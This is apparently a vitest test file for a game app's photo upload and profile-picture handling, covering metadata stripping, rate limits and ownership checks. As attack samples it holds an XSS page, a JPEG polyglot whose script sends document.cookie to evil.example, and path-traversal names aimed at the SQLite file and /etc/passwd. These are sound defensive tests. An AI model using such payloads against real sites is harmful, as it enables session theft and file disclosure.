/*
 * Follows a photo from its upload to the player's profile. The upload tests post a form, take the
 * generated file name from the reply and fetch it from the media path, so that the reply, the
 * folder on disk and the served bytes are checked against each other. An upload alone leaves the
 * profile as it was: updateProfilePic records the name in a second step, accepts only a photo of
 * the same player and removes the file it replaces.
 */
import { existsSync, readdirSync } from 'node:fs';
import { join } from 'node:path';
import { MEDIA_IMAGES_PATH, UPLOAD_MAX_BYTES } from '@kestrova/protocol';
import sharp from 'sharp';
import { expect, it } from 'vitest';
import { PHOTO_TEXTS, UPLOAD_LIMIT } from '../src/domain/photos.js';
import { describeEachDatabase } from './harness.js';
import {
  type FormPart,
  jpeg,
  photoForm,
  pixelFlood,
  pngWithGps,
  sidewaysJpeg,
  upload,
} from './photoFixtures.js';

/**
 * 32 hex digits and '.jpg', so a stored name has no room for a slash or a second dot.
 */
const STORED_NAME = /^[0-9a-f]{32}\.jpg$/;
const refusal = (data: string) => ({ success: false, data });

describeEachDatabase('photo upload', (t) => {
  it('stores a fresh upright JPEG under its own name, without the metadata of the file sent', async () => {
    const app = await t.start();
    const alice = await app.player();
    const sent = await pngWithGps();
    // Makes sure that the sample carries EXIF data; otherwise finding none in the stored file
    // would prove nothing.
    expect((await sharp(sent).metadata()).exif).toBeDefined();

    const reply = await upload(app.app, photoForm(sent, 'IMG_2041.PNG', 'image/jpeg'), alice.token);
    expect(reply).toEqual({ status: 200, body: { success: true, data: expect.stringMatching(STORED_NAME) } });

    const served = await app.app.inject({ method: 'GET', url: MEDIA_IMAGES_PATH + reply.body.data });
    expect(served.statusCode).toBe(200);
    expect(served.headers).toMatchObject({
      'content-type': 'image/jpeg',
      'x-content-type-options': 'nosniff',
      'cache-control': 'public, max-age=31536000, immutable',
    });
    const stored = await sharp(served.rawPayload).metadata();
    expect([stored.format, stored.width, stored.height, stored.exif]).toEqual(['jpeg', 40, 30, undefined]);
    // Searches the raw bytes as well, because the metadata read by sharp would not show a leftover
    // outside the blocks it knows.
    expect(served.rawPayload.includes('GPS')).toBe(false);

    // The turn asked for by the orientation tag must be applied to the pixels and the tag dropped.
    // A viewer that ignores the tag would otherwise show the photo on its side.
    const turned = await upload(app.app, photoForm(await sidewaysJpeg()), alice.token);
    const upright = await app.app.inject({ method: 'GET', url: MEDIA_IMAGES_PATH + turned.body.data });
    const { width, height, orientation } = await sharp(upright.rawPayload).metadata();
    expect([width, height, orientation]).toEqual([40, 60, undefined]);
  });

  it('refuses what is not one photo of the token’s player, and stores nothing then', async () => {
    const app = await t.start();
    const alice = await app.player();
    const photo = await jpeg();
    const [controller, action, file] = photoForm(photo) as [FormPart, FormPart, FormPart];
    const html = Buffer.from('<html><script>alert(document.cookie)</script></html>');
    // Three bytes cover the JPEG signature, so a check of the first bytes alone would let this
    // page through.
    const jpegThenHtml = Buffer.concat([photo.subarray(0, 3), html]);
    // A real photo padded with zeros, over the limit by exactly its own length, so that its size
    // is what gets it refused.
    const tooLarge = Buffer.concat([photo, Buffer.alloc(UPLOAD_MAX_BYTES)]);
    const cases: Array<[string, FormPart[], string | null, number, string]> = [
      ['no token', photoForm(photo), null, 401, 'Sesyon ou fini. Tanpri konekte ankò.'],
      ['an unknown token', photoForm(photo), 'x'.repeat(43), 401, 'Sesyon ou fini. Tanpri konekte ankò.'],
      ['a file over 5 MB', photoForm(tooLarge), alice.token, 413, 'Foto a twò lou: li pa ka depase 5 MB.'],
      ['a web page called a JPEG', photoForm(html), alice.token, 415, PHOTO_TEXTS.notImage],
      ['a JPEG start on a web page', photoForm(jpegThenHtml), alice.token, 415, PHOTO_TEXTS.notImage],
      ['a pixel flood', photoForm(await pixelFlood(), 'x.png'), alice.token, 415, PHOTO_TEXTS.tooManyPixels],
      [
        'the fields swapped',
        [action, controller, file],
        alice.token,
        400,
        'Demann lan pa fòme jan li dwe ye.',
      ],
      ['no file', [controller, action], alice.token, 400, 'Demann lan pa fòme jan li dwe ye.'],
      ['two files', [controller, action, file, file], alice.token, 400, 'Demann lan pa fòme jan li dwe ye.'],
      [
        'a third field',
        [controller, action, controller, file],
        alice.token,
        400,
        'Demann lan pa fòme jan li dwe ye.',
      ],
      [
        'another action',
        [controller, { name: 'action', value: 'updateProfilePic' }, file],
        alice.token,
        400,
        'Demann lan pa fòme jan li dwe ye.',
      ],
    ];
    // Nine of the eleven cases use Alice's token. Refused uploads count toward her 20 an hour, so
    // many more cases here would bring 429 instead of the expected status.
    for (const [name, parts, token, status, text] of cases) {
      expect(await upload(app.app, parts, token), name).toEqual({ status, body: refusal(text) });
    }
    const uploads = app.services.settings.uploadsDir;
    // The folder may not exist while nothing has been stored, which counts as empty.
    expect(existsSync(uploads) ? readdirSync(uploads) : []).toEqual([]);
    expect(await app.db.selectFrom('uploaded_photos').selectAll().execute()).toEqual([]);
  });

  it('keeps no part of a polyglot, and never uses the name the file came with', async () => {
    const app = await t.start();
    const alice = await app.player();
    const script = '<script>fetch("//evil.example/"+document.cookie)</script>';
    // JPEG readers stop at the end marker, so this is a valid photo with a script behind it.
    // Storing the bytes as sent would keep the script; encoding the decoded pixels anew leaves it
    // out.
    const polyglot = Buffer.concat([await jpeg(), Buffer.from(script)]);
    const reply = await upload(app.app, photoForm(polyglot, '../../../kestrova.sqlite'), alice.token);
    expect(reply.body.data).toMatch(STORED_NAME);
    const uploads = app.services.settings.uploadsDir;
    expect(readdirSync(uploads)).toEqual([reply.body.data]);
    const served = await app.app.inject({ method: 'GET', url: MEDIA_IMAGES_PATH + reply.body.data });
    expect(served.rawPayload.includes('script')).toBe(false);
    // The database file beside the uploads folder is untouched and unreachable.
    const sqlite = app.services.settings.sqlitePath;
    // %2F is an encoded slash, so the first two addresses would climb out of the folder once
    // decoded. The last two have no slash, but are not in the form of a stored name.
    for (const url of ['..%2Fkestrova.sqlite', '..%2F..%2Fetc%2Fpasswd', 'kestrova.sqlite', 'ABC.jpg']) {
      const answer = await app.app.inject({ method: 'GET', url: MEDIA_IMAGES_PATH + url });
      expect(answer.statusCode, url).toBe(404);
    }
    // This is where the file would have landed if the name sent had been joined to the uploads
    // folder.
    expect(existsSync(join(uploads, '..', '..', '..', 'kestrova.sqlite'))).toBe(false);
    expect(app.dialect === 'postgres' || existsSync(sqlite)).toBe(true);
  });

  it('takes at most 20 uploads an hour from one player', async () => {
    const app = await t.start();
    const [alice, bob] = [await app.player(), await app.player()];
    // Refused uploads count too: the limit guards the work of reading them.
    const notImage = photoForm(Buffer.from('not a photo'));
    // Sent one after another, so the limit is exactly used up when the valid photo comes.
    for (let i = 0; i < UPLOAD_LIMIT.max; i++) await upload(app.app, notImage, alice.token);
    expect(await upload(app.app, photoForm(await jpeg()), alice.token)).toEqual({
      status: 429,
      body: refusal(PHOTO_TEXTS.tooManyUploads),
    });
    expect((await upload(app.app, photoForm(await jpeg()), bob.token)).status).toBe(200);
    app.clock.advance(UPLOAD_LIMIT.windowMs);
    expect((await upload(app.app, photoForm(await jpeg()), alice.token)).status).toBe(200);
  });
});

describeEachDatabase('profile photo', (t) => {
  it('records only a photo the player uploaded, and removes the one it replaces', async () => {
    const app = await t.start();
    const [alice, bob] = [await app.player(), await app.player()];
    const record = (name: unknown, token: string) =>
      app.call('updateProfilePic', { profile_pic: name }, { token, wrapped: true });
    const photoOf = async (token: string) =>
      (await app.call('getCurrentUserBalance', {}, { token })).body.data.profile_pic;

    expect(await photoOf(alice.token)).toBe('default-profile.svg');
    const fallback = await app.app.inject({ method: 'GET', url: `${MEDIA_IMAGES_PATH}default-profile.svg` });
    expect([fallback.statusCode, fallback.headers['content-type']]).toEqual([200, 'image/svg+xml']);

    const first = (await upload(app.app, photoForm(await jpeg()), alice.token)).body.data;
    const bobs = (await upload(app.app, photoForm(await jpeg()), bob.token)).body.data;
    // Another player's photo, the default picture, a path and a number all get the same text, so
    // the reply does not tell whether a name exists.
    for (const name of [bobs, 'default-profile.svg', '../uploads/x.jpg', 42]) {
      expect((await record(name, alice.token)).body, String(name)).toEqual(refusal(PHOTO_TEXTS.notYours));
    }
    expect(await photoOf(alice.token)).toBe('default-profile.svg');

    expect((await record(first, alice.token)).body).toEqual({ success: true, data: PHOTO_TEXTS.recorded });
    expect(await photoOf(alice.token)).toBe(first);

    const second = (await upload(app.app, photoForm(await jpeg()), alice.token)).body.data;
    expect((await record(second, alice.token)).body.success).toBe(true);
    expect(await photoOf(alice.token)).toBe(second);
    const uploads = app.services.settings.uploadsDir;
    // Recording the second photo deletes the first from the disk and leaves Bob's alone. Both
    // sides are sorted because readdir promises no order.
    expect(readdirSync(uploads).sort()).toEqual([second, bobs].sort());
    const gone = await app.app.inject({ method: 'GET', url: MEDIA_IMAGES_PATH + first });
    expect(gone.statusCode).toBe(404);
    // The name of a replaced photo cannot be recorded again, so going back to that picture takes a
    // new upload.
    expect((await record(first, alice.token)).body).toEqual(refusal(PHOTO_TEXTS.notYours));
  });
});
